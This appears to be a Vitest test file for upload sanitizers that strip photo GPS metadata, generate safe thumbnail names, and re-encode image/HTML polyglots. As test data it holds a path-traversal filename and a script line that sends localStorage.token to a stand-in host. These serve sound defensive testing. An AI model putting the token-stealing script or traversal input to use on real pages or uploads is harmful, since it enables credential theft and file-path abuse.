import { describe, expect, it } from 'vitest';
import { attachmentForUpload, photoForUpload, uniqueJpegName } from './media_files';

/** A JPEG of the given size, with an EXIF segment carrying a GPS tag's text put in after its start. */
async function jpegWithExif(width: number, height: number): Promise<Blob> {
  const canvas = new OffscreenCanvas(width, height);
  const c = canvas.getContext('2d')!;
  c.fillStyle = '#3a7';
  c.fillRect(0, 0, width, height);
  const plain = new Uint8Array(await (await canvas.convertToBlob({ type: 'image/jpeg' })).arrayBuffer());
  const payload = new TextEncoder().encode('Exif\0\0GPSLatitude 15.88 GPSLongitude 108.33');
  const app1 = new Uint8Array([
    0xff,
    0xe1,
    (payload.length + 2) >> 8,
    (payload.length + 2) & 0xff,
    ...payload,
  ]);
  return new Blob([plain.slice(0, 2), app1, plain.slice(2)], { type: 'image/jpeg' });
}

const text = async (b: Blob) => new TextDecoder('latin1').decode(await b.arrayBuffer());

describe('a photo made ready for the upload', () => {
  it.each([
    [4000, 3000, 2560, 1920],
    [1200, 5120, 600, 2560],
    [800, 600, 800, 600],
  ])('%ix%i becomes a %ix%i JPEG without its metadata', async (w, h, ow, oh) => {
    const source = await jpegWithExif(w, h);
    expect(await text(source)).toContain('GPSLatitude');
    const ready = await photoForUpload(source);
    expect(ready.type).toBe('image/jpeg');
    expect(await text(ready)).not.toContain('Exif');
    const bitmap = await createImageBitmap(ready);
    expect([bitmap.width, bitmap.height]).toEqual([ow, oh]);
  });
});

describe('file names of thumbnails and temporary files', () => {
  it('are fresh ".jpg" names of safe characters, whatever the prefix', () => {
    const names = new Set(Array.from({ length: 50 }, () => uniqueJpegName('thumbnail_')));
    expect(names.size).toBe(50);
    for (const n of names) expect(n).toMatch(/^thumbnail_[0-9a-f]{32}\.jpg$/);
    const odd = uniqueJpegName('../IMG 1.HEIC/');
    expect(odd).toMatch(/^[A-Za-z0-9_-]+\.jpg$/);
    expect(odd).not.toContain('..');
  });
});

describe('an attachment as it leaves the device', () => {
  const PAGE = '<html><body><script>fetch("https://elsewhere.example/?t="+localStorage.token)</script>';
  const picture = async (type: 'image/png' | 'image/jpeg' | 'image/webp') => {
    const canvas = new OffscreenCanvas(40, 30);
    const c = canvas.getContext('2d')!;
    c.fillStyle = '#37a';
    c.fillRect(0, 0, 40, 30);
    return canvas.convertToBlob({ type });
  };
  const size = async (b: Blob) => {
    const bitmap = await createImageBitmap(b);
    return [bitmap.width, bitmap.height];
  };

  it.each(['image/png', 'image/jpeg', 'image/webp'] as const)(
    'a %s that is also a page is drawn anew in its own format: the page is not sent',
    async (type) => {
      const polyglot = new Blob([await picture(type), PAGE], { type });
      expect(await text(polyglot)).toContain('<script>');
      const sent = await attachmentForUpload(polyglot);
      expect(await text(sent)).not.toContain('<script>');
      expect(sent.type).toBe(type);
      expect(await size(sent)).toEqual([40, 30]);
    },
  );

  it('sends a PDF, and a file that only starts like a picture, as they are', async () => {
    const pdf = new Blob(['%PDF-1.4\n', PAGE]);
    expect(await attachmentForUpload(pdf)).toBe(pdf);
    const broken = new Blob([new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), PAGE]);
    expect(await attachmentForUpload(broken)).toBe(broken);
  });
});
